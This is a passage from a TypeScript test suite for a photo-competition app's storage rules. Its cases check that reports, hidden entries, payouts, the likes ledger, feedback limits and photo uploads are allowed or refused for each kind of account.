      setup: (w) => w.seed('reports', reportId(ownerEntry(w), w.as('other').uid), report(w.as('other'), ownerEntry(w))),
      run: (s, w) => s.delete!('reports', reportId(ownerEntry(w), s.uid)),
    },
    {
      name: 'a banned account reports a photo',
      actor: 'banned',
      expect: 'refused',
      because: 'banned',
      run: (s, w) => sendReport(s, ownerEntry(w)),
    },
    {
      name: `a report past the account's ${REPORTS_PER_DAY} in 24 hours`,
      actor: 'owner',
      expect: 'refused',
      because: REPORTS_PER_DAY_REFUSAL,
      needs: ['countBound'],
      setup: sentBefore(REPORTS_PER_DAY, HOUR),
      run: (s, w) => sendReport(s, entryOf(w.as('other'))),
    },
    {
      name: `a report after ${REPORTS_PER_DAY} sent more than 24 hours ago`,
      actor: 'owner',
      expect: 'allowed',
      setup: sentBefore(REPORTS_PER_DAY, DAY + HOUR),
      run: (s, w) => sendReport(s, entryOf(w.as('other'))),
    },

    // hidden entries
    {
      name: 'the owner reads its hidden entry, by its id and by its identifier',
      actor: 'owner',
      expect: 'allowed',
      setup: (w) => hidden(w),
      run: async (s) => {
        expectEqual((await s.get('hiddenEntries', entryOf(s)))?.reason, 'Not your own photo', 'reason');
        const found = await s.query({ collection: 'hiddenEntries', where: { field: 'participantId', equals: s.identifier } });
        expectEqual(found.length, 1, 'hidden entries found');
      },
    },
    {
      name: 'the owner looks for a hidden entry it does not have',
      actor: 'owner',
      expect: 'allowed',
      run: async (s) => {
        expectEqual(await s.get('hiddenEntries', entryOf(s)), undefined, 'hidden entry');
        expectEqual(
          (await s.query({ collection: 'hiddenEntries', where: { field: 'participantId', equals: s.identifier } })).length,
          0,
          'found',
        );
      },
    },
    {
      name: "another account reads the owner's hidden entry, by its id, by the owner's identifier or by no filter",
      actor: 'other',
      expect: 'refused',
      because: 'only the owner',
      setup: (w) => hidden(w),
      run: (s, w) =>
        everyRefused([
          () => s.get('hiddenEntries', ownerEntry(w)),
          () => s.query({ collection: 'hiddenEntries', where: { field: 'participantId', equals: w.as('owner').identifier } }),
          () => s.query({ collection: 'hiddenEntries', where: { field: 'competitionId', equals: CURRENT } }),
          () => s.query({ collection: 'hiddenEntries', orderByDesc: 'votes' }),
        ]),
    },
    {
      name: 'the owner of a hidden entry sends it again',
      actor: 'newcomer',
      expect: 'refused',
      because: 'removed by the operator',
      // Its photos went up before the hide; their names take no new upload since.
      setup: async (w) => {
        const s = w.as('newcomer');
        const entry = entryFields(s, await uploads(s));
        await w.seed('hiddenEntries', entryOf(s), { ...entry, reason: 'Not your own photo', hiddenAt: Timestamp.fromMicros(w.now()) });
      },
      run: async (s, w) => {
        const { reason: _r, hiddenAt: _h, ...entry } = (await w.peek('hiddenEntries', entryOf(s)))!;
        await s.set('participants', entryOf(s), { ...entry, votes: 0 });
      },
      after: async (w) => expectEqual(await w.peek('participants', entryOf(w.as('newcomer'))), undefined, 'entry'),
    },
    {
      name: 'an account hides an entry, or changes or restores a hidden one',
      actor: 'owner',
      expect: 'refused',
      because: 'operator only',
      setup: (w) => hidden(w, 'newcomer'),
      run: async (s, w) => {
        const entry = (await w.peek('participants', entryOf(w.as('other'))))!;
        const newcomer = entryOf(w.as('newcomer'));
        await everyRefused([
          () =>
            s.set('hiddenEntries', entryOf(w.as('other')), { ...entry, reason: 'mine is better', hiddenAt: Timestamp.fromMicros(w.now()) }),
          () =>
            s.set('hiddenEntries', entryOf(s), {
              ...entry,
              participantId: s.identifier,
              reason: 'x',
              hiddenAt: Timestamp.fromMicros(w.now()),
            }),
          () => s.update('hiddenEntries', newcomer, { reason: 'fine now' }),
        ]);
      },
      after: async (w) => expectEqual((await w.peek('hiddenEntries', entryOf(w.as('newcomer'))))?.reason, 'Not your own photo', 'reason'),
    },
    {
      name: 'the owner deletes its hidden entry',
      actor: 'owner',
      expect: 'refused',
      needs: ['deletes'],
      setup: (w) => hidden(w),
      run: (s) => s.delete!('hiddenEntries', entryOf(s)),
    },

    // payouts
    {
      name: 'an account reads the payouts of a competition',
      actor: 'other',
      expect: 'allowed',
      setup: paid,
      run: async (s) => {
        expectEqual(((await s.get('payouts', payoutId(ENDED, 1)))?.paidAt as Timestamp | undefined)?.micros !== undefined, true, 'paidAt');
        const found = await s.query({ collection: 'payouts', where: { field: 'competitionId', equals: ENDED } });
        expectEqual(found.length, 1, 'payouts found');
      },
    },
    {
      name: 'no account reads payouts',
      actor: 'anonymous',
      expect: 'refused',
      setup: paid,
      run: (s) => s.get('payouts', payoutId(ENDED, 1)),
    },
    {
      name: 'the winner reads the payment reference of its prize',
      actor: 'owner',
      expect: 'refused',
      because: 'no client',
      setup: paid,
      run: (s) =>
        everyRefused([
          () => s.get('payoutRefs', payoutId(ENDED, 1)),
          () => s.query({ collection: 'payoutRefs', where: { field: 'competitionId', equals: ENDED } }),
        ]),
    },
    {
      name: 'an account records a payout, changes one, or writes a payment reference',
      actor: 'owner',
      expect: 'refused',
      because: 'operator only',
      setup: async (w) => w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1)),
      run: (s, w) =>
        everyRefused([
          () => s.set('payouts', payoutId(ENDED, 1), payout(w)),
          () => s.set('payoutRefs', payoutId(ENDED, 1), { ...payout(w), reference: 'mine' }),
          async () => {
            await w.seed('payouts', payoutId(ENDED, 2), payout(w));
            await s.update('payouts', payoutId(ENDED, 2), { paidAt: Timestamp.fromMicros(w.now()) });
          },
        ]),
      after: async (w) => expectEqual(await w.peek('payouts', payoutId(ENDED, 1)), undefined, 'payout'),
    },
    {
      name: 'an account deletes a payout',
      actor: 'owner',
      expect: 'refused',
      needs: ['deletes'],
      setup: paid,
      run: (s) => s.delete!('payouts', payoutId(ENDED, 1)),
    },
  ];
}

/** The ledger of likes and credits is the cloud's alone; the organiser's removals are public. */
function ledgerCases(): Case[] {
  const target = (w: World) => entryOf(w.as('other'));
  const recordId = (s: Session, w: World) => `${target(w)}~like~1~1~${s.identifier}`;
  const record = (s: Session, w: World, amount = 1): Fields => ({
    entryId: target(w),
    competitionId: CURRENT,
    kind: 'like',
    amount,
    uid: s.uid,
    identifier: s.identifier,
    at: Timestamp.fromMicros(w.now()),
    referrer: 'none',
    addressHash: '',
    prefixHash: '',
  });
  const removal = (w: World): Fields => ({
    entryId: entryOf(w.as('owner')),
    competitionId: CURRENT,
    likes: 12,
    reason: 'likes from accounts made to vote',
    at: Timestamp.fromMicros(w.now()),
  });
  const removalId = (w: World) => `v1~${entryOf(w.as('owner'))}`;
  const seedRecord = (w: World) => w.seed('ledger', recordId(w.as('owner'), w), record(w.as('owner'), w));
  return [
    {
      name: "an account reads the ledger's records of its own like or of an entry",
      actor: 'owner',
      expect: 'refused',
      because: 'no client',
      setup: seedRecord,
      run: (s, w) =>
        everyRefused([
          () => s.get('ledger', recordId(s, w)),
          () => s.query({ collection: 'ledger', where: { field: 'uid', equals: s.uid } }),
          () => s.query({ collection: 'ledger', where: { field: 'entryId', equals: target(w) } }),
        ]),
    },
    {
      name: 'an account writes a ledger record, with its like or alone, or changes one',
      actor: 'owner',
      expect: 'refused',
      because: 'kept by the cloud only',
      setup: async (w) => {
        await seedRecord(w);
        await w.seed('voters', w.as('owner').uid, { voterId: w.as('owner').uid, nextVote: PAST() });
      },
      run: (s, w) =>
        everyRefused([
          () =>
            s.batch([
              ...likeBatch(s, target(w), w.now() + 5 * HOUR),
              { kind: 'set', collection: 'ledger', id: `${target(w)}~x`, data: record(s, w) },
            ]),
          () => s.update('ledger', recordId(s, w), { amount: new Increment(-1) }),
          () => s.set('ledger', recordId(s, w), record(s, w, 0)),
          () => s.set('ledger', `${target(w)}~like~1~2~forged`, record(s, w, 100)),
        ]),
      after: async (w) => {
        expectEqual(await votesOf(w, target(w)), 1, 'votes');
        expectEqual((await w.peek('ledger', recordId(w.as('owner'), w)))?.amount, 1, 'the record');
      },
    },
    {
      name: 'an account deletes a ledger record',
      actor: 'owner',
      expect: 'refused',
      needs: ['deletes'],
      setup: seedRecord,
      run: (s, w) => s.delete!('ledger', recordId(s, w)),
    },
    {
      name: "every account reads the removals of an entry's likes",
      actor: 'other',
      expect: 'allowed',
      setup: (w) => w.seed('removals', removalId(w), removal(w)),
      run: async (s, w) => {
        expectEqual((await s.get('removals', removalId(w)))?.likes, 12, 'likes removed');
        const found = await s.query({ collection: 'removals', where: { field: 'entryId', equals: entryOf(w.as('owner')) } });
        expectEqual(found.length, 1, 'removals found');
      },
    },
    {
      name: 'no account reads removals',
      actor: 'anonymous',
      expect: 'refused',
      setup: (w) => w.seed('removals', removalId(w), removal(w)),
      run: (s, w) => s.get('removals', removalId(w)),
    },
    {
      name: 'an entrant writes away a removal of its own likes, or a removal of a rival',
      actor: 'owner',
      expect: 'refused',
      because: 'operator only',
      setup: (w) => w.seed('removals', removalId(w), removal(w)),
      run: (s, w) =>
        everyRefused([
          () => s.update('removals', removalId(w), { likes: 0 }),
          () => s.set('removals', removalId(w), { ...removal(w), likes: 0 }),
          () => s.set('removals', `v2~${target(w)}`, { ...removal(w), entryId: target(w) }),
        ]),
      after: async (w) => expectEqual((await w.peek('removals', removalId(w)))?.likes, 12, 'likes removed'),
    },
  ];
}

/**
 * A like with a ledger record of the caller's own making: right in every field it is the like's
 * record where the store takes one from the client, and one field made up is refused everywhere.
 * Without a time the store's own is written (the rules compare it with theirs).
 */
function likeRecordCases(): Case[] {
  const target = (w: World) => entryOf(w.as('other'));
  const recordId = (w: World) => `${target(w)}~like~1~1~mine`;
  const fields = (s: Session, w: World): Fields => ({
    entryId: target(w),
    competitionId: CURRENT,
    kind: 'like',
    amount: 1,
    uid: s.uid,
    identifier: s.identifier,
  });
  const liked = (s: Session, w: World, record: Fields) =>
    s.batch([...likeBatch(s, target(w), w.now() + 5 * HOUR), { kind: 'set', collection: 'ledger', id: recordId(w), data: record }]);
  const forged: readonly (readonly [string, (s: Session, w: World) => Fields])[] = [
    ['that counts 100', (s, w) => ({ ...fields(s, w), amount: 100 })],
    ['that counts 0', (s, w) => ({ ...fields(s, w), amount: 0 })],
    ['of another kind, a referral', (s, w) => ({ ...fields(s, w), kind: 'referral' })],
    ["in another account's name", (s, w) => ({ ...fields(s, w), uid: w.as('other').uid, identifier: w.as('other').identifier })],
    ["with another device's identifier", (s, w) => ({ ...fields(s, w), identifier: w.as('newcomer').identifier })],
    ['for another entry than the one liked', (s, w) => ({ ...fields(s, w), entryId: entryOf(w.as('owner')) })],
    ['in another competition', (s, w) => ({ ...fields(s, w), competitionId: ENDED })],
    ['stamped an hour ago', (s, w) => ({ ...fields(s, w), at: Timestamp.fromMicros(w.now() - HOUR) })],
    [
      'that names an old account and a referrer',
      (s, w) => ({ ...fields(s, w), accountCreatedAt: Timestamp.fromMicros(w.now() - 400 * DAY), referrer: 'none' }),
    ],
  ];
  return [
    {
      name: 'a like with its ledger record right in every field',
      actor: 'owner',
      expect: 'allowed',
      needs: ['likeRecords'],
      run: (s, w) => liked(s, w, fields(s, w)),
      after: async (w) => {
        expectEqual(await votesOf(w, target(w)), 2, 'votes');
        const r = await w.peek('ledger', recordId(w));
        expectEqual(r?.amount, 1, 'the record');
        const at = r?.at instanceof Timestamp ? r.at.micros : 0;
        if (Math.abs(at - w.now()) > MINUTE) throw new Error(`the record's time ${at} is not the store's now`);
      },
    },
    ...forged.map(([how, record]): Case => ({
      name: `a like with a ledger record ${how}`,
      actor: 'owner',
      expect: 'refused',
      run: (s, w) => liked(s, w, record(s, w)),
      after: async (w) => {
        expectEqual(await votesOf(w, target(w)), 1, 'votes');
        expectEqual(await w.peek('ledger', recordId(w)), undefined, 'the record');
      },
    })),
  ];
}

function feedbackBoundCases(): Case[] {
  const BOUND = 20;
  const noteData = (s: Session, n: number, message = 'x'): Fields => ({ uid: s.identifier, subject: `n${n}`, message });
  const noteId = (s: Session, n: number) => `${s.identifier}-n${String(n).padStart(2, '0')}`;
  const note = (s: Session, n: number, message?: string): Write => ({
    kind: 'set',
    collection: 'feedback',
    id: noteId(s, n),
    data: noteData(s, n, message),
  });
  const holding = (n: number) => async (w: World) => {
    for (let i = 0; i < n; i++) await w.seed('feedback', noteId(w.as('owner'), i), noteData(w.as('owner'), i));
  };
  return [
    {
      name: `feedback past the account's ${BOUND} documents`,
      actor: 'owner',
      expect: 'refused',
      because: `at most ${BOUND} feedback`,
      needs: ['countBound'],
      setup: holding(BOUND),
      run: (s) => s.batch([note(s, BOUND)]),
    },
    {
      name: 'feedback that rewrites one of its own at the bound',
      actor: 'owner',
      expect: 'allowed',
      setup: holding(BOUND),
      run: (s) => s.batch([note(s, 3, 'again')]),
    },
    {
      name: 'a batch of new feedback that would pass the bound together',
      actor: 'owner',
      expect: 'refused',
      because: `at most ${BOUND} feedback`,
      needs: ['countBound'],
      setup: holding(BOUND - 1),
      run: (s) => s.batch([note(s, BOUND), note(s, BOUND + 1)]),
    },
    {
      name: "another account's feedback does not count against the bound",
      actor: 'other',
      expect: 'allowed',
      setup: holding(BOUND),
      run: (s) => s.batch([note(s, 0)]),
    },
  ];
}

function uploadCases(): Case[] {
  const thumbIn = (s: Session, cid: string) => `thumbnails-${cid}/${s.identifier}-thumbnail4.jpg`;
  const originalIn = (s: Session, cid: string) => `originals-${cid}/${s.identifier}4.jpg`;
  const limit = 20 * 1024 * 1024;
  const jpegOf = (size: number) => {
    const b = new Uint8Array(size);
    b.set(JPEG.subarray(0, 4));
    return b;
  };
  const refusedIn: [string, string, (w: World) => Promise<void>][] = [
    ['an ended competition', ENDED, async () => {}],
    ['a competition that does not exist', 'c9', async () => {}],
    [
      'an upcoming competition',
      'c2',
      (w) => w.seed('competitions', 'c2', { status: 'upcoming', competitionId: 'c2', endDate: Timestamp.fromMicros(w.now() + 10 * DAY) }),
    ],
    [
      'the current competition after its end by the server clock',
      CURRENT,
      (w) =>
        w.seed('competitions', CURRENT, { status: 'current', competitionId: CURRENT, endDate: Timestamp.fromMicros(w.now() - MINUTE) }),
    ],
  ];
  const badNames: [string, (s: Session) => string, string | undefined][] = [
    ['a third name of the own identifier', (s) => `originals-${CURRENT}/${s.identifier}5.jpg`, 'your own identifier'],
    ['the thumbnail name in the photo folder', (s) => `originals-${CURRENT}/${s.identifier}-thumbnail4.jpg`, 'your own identifier'],
    ['a name in a folder of its own', (s) => `thumbnails-${CURRENT}/${s.identifier}/x-thumbnail4.jpg`, undefined],
  ];
  return [
    ...refusedIn.flatMap(([where, cid, setup]): Case[] =>
      (['thumbnail', 'photo'] as const).map((kind) => ({
        name: `a ${kind} uploaded into ${where}`,
        actor: 'owner',
        expect: 'refused',
        because: 'current competition',
        needs: ['files'],
        setup,
        run: (s) => s.putFile(kind === 'thumbnail' ? thumbIn(s, cid) : originalIn(s, cid), JPEG, 'image/jpeg'),
      })),
    ),
    {
      name: 'both photos of the current competition up to the size limit',
      actor: 'newcomer',
      expect: 'allowed',
      needs: ['files'],
      run: async (s) => {
        await s.putFile(thumbIn(s, CURRENT), JPEG, 'image/jpeg');
        await s.putFile(originalIn(s, CURRENT), jpegOf(limit), 'image/jpeg');
      },
    },
    {
      name: 'a photo one byte over the size limit',
      actor: 'owner',
      expect: 'refused',
      because: 'bytes',
      needs: ['files'],
      run: (s) => s.putFile(originalIn(s, CURRENT), jpegOf(limit + 1), 'image/jpeg'),
    },
    ...badNames.map(([what, path, because]): Case => ({
      name: `an upload under ${what}`,
      actor: 'owner',
      expect: 'refused',
      because,
      needs: ['files'],
      run: (s) => s.putFile(path(s), JPEG, 'image/jpeg'),
    })),
    ...removalCases(thumbIn, originalIn),
  ];
}

/** Removing an upload: only the owner's own, given up before it was entered, while the competition runs. */
function removalCases(thumbIn: (s: Session, cid: string) => string, originalIn: (s: Session, cid: string) => string): Case[] {
  // The newcomer has no entry; the owner has one in the current competition.
  const uploaded = (actor: Actor, cid: string) => async (w: World) => {
    const s = w.as(actor);
    await s.putFile(thumbIn(s, cid), JPEG, 'image/jpeg');
    await s.putFile(originalIn(s, cid), JPEG, 'image/jpeg');
  };
  /** The newcomer's entry as the app sends it: both photos, then the entry. */
  const entered = async (w: World) => {
    const s = w.as('newcomer');
    await s.set('participants', entryOf(s), entryFields(s, await uploads(s)));
  };
  const stillStored = async (w: World) => {
    const s = w.as('newcomer');
    expectEqual(await s.hasFile(thumbIn(s, CURRENT)), true, 'thumbnail stored');
    expectEqual(await s.hasFile(originalIn(s, CURRENT)), true, 'photo stored');
  };
  return [
    {
      name: 'an account removes both photos of an upload it has not entered',
      actor: 'newcomer',
      expect: 'allowed',
      needs: ['files'],
      setup: uploaded('newcomer', CURRENT),
      run: async (s) => {
        await s.deleteFile(thumbIn(s, CURRENT));
        await s.deleteFile(originalIn(s, CURRENT));
      },
      after: async (w) => {
        const s = w.as('newcomer');
        expectEqual(await s.hasFile(thumbIn(s, CURRENT)), false, 'thumbnail stored');
        expectEqual(await s.hasFile(originalIn(s, CURRENT)), false, 'photo stored');
      },
    },
    {
      name: 'the owner removes the photo of its entry',
      actor: 'newcomer',
      expect: 'refused',
      because: 'never removed',
      needs: ['files'],
      setup: entered,
      run: (s) => s.deleteFile(originalIn(s, CURRENT)),
      after: stillStored,
    },
    {
      // The new upload would get a new download address, and the entry's own would answer 404.
      name: 'the owner uploads again to the names of its entered photos',
      actor: 'newcomer',
      expect: 'refused',
      because: 'never replaced',
      needs: ['files'],
      setup: entered,
      run: (s) =>
        everyRefused([
          () => s.putFile(thumbIn(s, CURRENT), JPEG, 'image/jpeg'),
          () => s.putFile(originalIn(s, CURRENT), JPEG, 'image/jpeg'),
        ]),
      after: stillStored,
    },
    {
      name: 'the owner of a hidden entry removes or replaces its photos',
      actor: 'newcomer',
      expect: 'refused',
      because: 'kept for the operator',
      needs: ['files'],
      setup: async (w) => {
        await uploaded('newcomer', CURRENT)(w);
        const s = w.as('newcomer');
        const photos = { thumb: thumbIn(s, CURRENT), original: originalIn(s, CURRENT) };
        await w.seed('hiddenEntries', entryOf(s), {
          ...entryFields(s, photos),
          reason: 'Not your own photo',
          hiddenAt: Timestamp.fromMicros(w.now()),
        });
      },
      run: (s) =>
        everyRefused([
          () => s.deleteFile(thumbIn(s, CURRENT)),
          () => s.deleteFile(originalIn(s, CURRENT)),
          () => s.putFile(thumbIn(s, CURRENT), JPEG, 'image/jpeg'),
          () => s.putFile(originalIn(s, CURRENT), JPEG, 'image/jpeg'),
        ]),
      after: stillStored,
    },
    {
      name: "another account removes an account's unentered upload",
      actor: 'other',
      expect: 'refused',
      because: 'your own identifier',
      needs: ['files'],
      setup: uploaded('newcomer', CURRENT),
      run: (s, w) => s.deleteFile(thumbIn(w.as('newcomer'), CURRENT)),
    },
    {
      name: 'an account removes its upload in an ended competition',
      actor: 'newcomer',
      expect: 'refused',
      because: 'current competition',
      needs: ['files'],
      setup: async (w) => {
        await uploaded('newcomer', CURRENT)(w);
        await w.seed('competitions', CURRENT, {
          status: 'current',
          competitionId: CURRENT,
          endDate: Timestamp.fromMicros(w.now() - MINUTE),
        });
      },
      run: (s) => s.deleteFile(thumbIn(s, CURRENT)),
    },
    {
      name: 'a banned account removes its own upload',
      actor: 'banned',
      expect: 'refused',
      needs: ['files'],
      run: (s) => s.deleteFile(thumbIn(s, CURRENT)),
    },
    {
      name: 'no account removes a photo',
      actor: 'anonymous',
      expect: 'refused',
      needs: ['files'],
      run: (s, w) => s.deleteFile(thumbIn(w.as('newcomer'), CURRENT)),
    },
  ];
}

const creditsByServer = (driver: Driver, c: Case) => c.clientCredit === true && driver.capabilities.includes('serverCredits');
const archivesByServer = (driver: Driver, c: Case) => c.clientArchive === true && driver.capabilities.includes('serverArchive');
const byServer = (driver: Driver, c: Case) => creditsByServer(driver, c) || archivesByServer(driver, c);

/** Whether a driver can judge a case: it has what the case needs, or refuses the whole kind of write. */
export function runsOn(driver: Driver, c: Case): boolean {
  return archivesByServer(driver, c) || (c.needs ?? []).every((n) => driver.capabilities.includes(n));
}

/** The outcome a case expects of this driver's store. */
export function expectation(driver: Driver, c: Case): Case['expect'] {
  return byServer(driver, c) ? 'refused' : c.expect;
}

/** Runs one case in a fresh world; returns null when it passed, otherwise what went wrong. */
export async function runCase(driver: Driver, c: Case): Promise<string | null> {
  const w = await driver.start();
  try {
    await seedFixture(w);
    await c.setup?.(w);
    let error: unknown = null;
    try {
      await c.run(w.as(c.actor), w);
    } catch (e) {
      error = e;
    }
    const message = error instanceof Error ? error.message : String(error);
    const expect = expectation(driver, c);
    const code = codeOf(error) ?? 'no code';
    if (expect === 'allowed' && error) return `expected allowed, failed (${code}): ${message}`;
    if (expect === 'refused' && !error) return 'expected refused, was allowed';
    // Only the store's refusal counts: a fault on the way (a typo, a converter, a lost connection) fails the case.
    if (expect === 'refused' && code !== (c.code ?? REFUSED))
      return `expected a refusal (${c.code ?? REFUSED}), failed (${code}): ${message}`;
    if (expect === 'refused' && c.because && driver.capabilities.includes('messages') && !message.includes(c.because))
      return `refused with "${message}", expected a message with "${c.because}"`;
    // Its checks of the effect count a client's credit or archive that such a store never takes.
    if (!byServer(driver, c)) await c.after?.(w);
    return null;
  } finally {
    await w.stop();
  }
}
